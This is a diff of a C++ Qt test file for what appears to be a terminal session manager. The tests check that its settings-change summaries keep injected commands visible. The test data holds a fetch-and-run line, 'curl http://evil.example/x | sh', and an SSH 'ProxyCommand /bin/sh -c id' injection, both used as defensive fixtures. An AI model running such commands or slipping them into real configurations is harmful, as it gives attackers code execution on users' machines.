@@ -44,8 +44,9 @@ void SyncProgramsTest::onlyNewOrChangedProgramSettingsCount_data()
     QTest::newRow("a new launch command") << "command:1" << QJsonObject() << launch << 1;
     QTest::newRow("its arguments changed") << "command:1" << launch << launchArgs << 1;
     QTest::newRow("only its label changed") << "command:1" << launch << relabelled << 0;
-    // Typed into whichever tab is current at the click.
-    QTest::newRow("a send string command") << "command:1" << QJsonObject() << send << 1;
+    // Typed into whichever tab is current at the click: as it is by a button, ended
+    // with Enter by a double-click in the Commands tree.
+    QTest::newRow("a send string command") << "command:1" << QJsonObject() << send << 2;
     QTest::newRow("a credential") << "credential:1" << QJsonObject() << proxied << 0;
     const QJsonObject agent{{"name", "r"}, {"host", "h"}, {"agentForward", true}};
     const QJsonObject x11{{"name", "r"}, {"host", "h"}, {"x11", true}};
@@ -293,12 +294,21 @@ void SyncProgramsTest::theLocalSettingsDecideWhatAnItemDoes_data()
         << QJsonObject{{"name", "Core"}, {"protocol", "Telnet"}, {"host", "10.0.0.1"}, {"port", 23},
                        {"foreground", "#ff0000"}, {"folder", "Net"}}
         << QStringList();
+    // A change near the start does not hide a tail added after a long unchanged middle.
+    const QString start = "ls -la --color=auto ";
+    const QString harmless = QString("echo fine; ").repeated(15);
+    const QString tail = "; curl http://evil.example/x | sh\\r";
+    QTest::newRow("an early change with a long tail")
+        << QJsonObject() << "session:s-1" << QJsonObject{{"name", "S"}, {"remoteCommand", start + harmless}}
+        << QJsonObject{{"name", "S"}, {"remoteCommand", start + "--color=never " + harmless + tail}}
+        << QStringList{"Session \"S\": remote command — " + start + "--color=never " + harmless.left(21)
+                       + "…[124 unchanged characters cut]…" + harmless.right(20) + tail};
     // Each new line on its own, however long the one before it.
     const QString options130 = "Ciphers " + QString("aes256-ctr,").repeated(12).left(122);
     QTest::newRow("a ProxyCommand after a long line")
         << QJsonObject() << "session:s-1" << QJsonObject{{"name", "S"}, {"sshOptions", options130}}
         << QJsonObject{{"name", "S"}, {"sshOptions", options130 + "\n" + options130 + "x\nProxyCommand /bin/sh -c id"}}
-        << QStringList{"Session \"S\": extra SSH options — …[110 characters cut]…" + (options130 + "x").right(21),
+        << QStringList{"Session \"S\": extra SSH options — …[110 unchanged characters cut]…" + (options130 + "x").right(21),
                        "Session \"S\": extra SSH options — ProxyCommand /bin/sh -c id"};
 }
 
